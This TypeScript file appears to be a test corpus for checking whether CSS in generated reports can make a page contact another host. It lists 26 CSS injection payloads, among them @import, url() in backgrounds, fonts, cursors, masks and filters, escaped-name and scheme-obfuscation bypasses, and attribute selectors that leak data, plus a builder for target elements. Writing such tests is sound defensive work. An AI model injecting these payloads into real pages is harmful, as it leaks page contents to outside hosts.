/**
 * Shapes by which report CSS can make a page load from another host: to leak what the page holds
 * (attribute selectors pick the request) or to pull in content. Shape n styles the elements of
 * class "leak-n" (`cssExfiltrationTargets` makes them), so that no two shapes set one property of
 * one element and a browser that lets one through shows its request. @import shapes come first:
 * a browser reads @import only at the head of a sheet.
 */
export function cssExfiltrationCorpus(outside: string): [name: string, css: string][] {
  const at = (n: number) => `${outside}/leak/${n}`;
  const hostAndPath = outside.replace(/^https?:\/\//, '');
  return [
    ['an @import url()', `@import url(${at(1)});`],
    ['an @import text', `@import "${at(2)}";`],
    ['an @import with a layer', `@import url(${at(3)}) layer(x);`],
    ['an @import with an escaped name', `@\\69mport "${at(4)}";`],
    ['a background url()', `.leak-5{background:url(${at(5)})}`],
    [
      'an attribute selector picking the request',
      `html[lang] .leak-6,[class^="leak-6"]{background-image:url(${at(6)})}`,
    ],
    [
      'a custom property text in image-set()',
      `:root{--s7:"${at(7)}"}.leak-7{background-image:image-set(var(--s7) 1x)}`,
    ],
    [
      'a custom property text in -webkit-image-set()',
      `:root{--s8:"${at(8)}"}.leak-8{background-image:-webkit-image-set(var(--s8) 1x)}`,
    ],
    ['an image-set() text', `.leak-9{background-image:image-set("${at(9)}" 1x)}`],
    ['an image-set() url()', `.leak-10{background-image:image-set(url(${at(10)}) 1x)}`],
    ['a custom property url()', `:root{--u11:url(${at(11)})}.leak-11{background-image:var(--u11)}`],
    [
      'a font face source',
      `@font-face{font-family:leak12;src:url(${at(12)})}.leak-12{font-family:leak12}`,
    ],
    [
      'a font face source after a local one',
      `@font-face{font-family:leak13;src:local(nothing-here),url("${at(13)}") format("woff")}.leak-13{font-family:leak13}`,
    ],
    ['a cursor', `.leak-14{cursor:url(${at(14)}),auto}`],
    ['a list marker', `.leak-15{display:list-item;list-style-image:url(${at(15)})}`],
    ['a border image', `.leak-16{border:4px solid;border-image:url(${at(16)}) 30}`],
    ['a mask', `.leak-17{-webkit-mask-image:url(${at(17)});mask-image:url(${at(17)})}`],
    ['generated content', `.leak-18::before{content:url(${at(18)})}`],
    ['an escaped url function', `.leak-19::after{content:u\\72l("${at(19)}")}`],
    ['a filter', `.leak-20{filter:url(${at(20)}#f)}`],
    ['a clip path', `.leak-21{clip-path:url(${at(21)}#c)}`],
    [
      'a cross-fade',
      `.leak-22{background-image:-webkit-cross-fade(url(${at(22)}),url(${at(22)}),50%)}`,
    ],
    ['a backslash for a slash', `.leak-23{background:url("/\\\\${hostAndPath}/leak/23")}`],
    ['a tab inside the scheme', `.leak-24{background:url("ht\\9 tp://${hostAndPath}/leak/24")}`],
    [
      'a registered property',
      `@property --p25{syntax:'<image>';inherits:false;initial-value:url(${at(25)})}.leak-25{background-image:var(--p25)}`,
    ],
    ['a shape outside', `.leak-26{float:left;width:10px;height:10px;shape-outside:url(${at(26)})}`],
  ];
}

/** An element of each class the corpus styles, with text for the fonts to draw. */
export function cssExfiltrationTargets(count: number): string {
  return Array.from({ length: count }, (_, i) => `<p class="leak-${i + 1}">Leak ${i + 1}</p>`).join(
    '',
  );
}
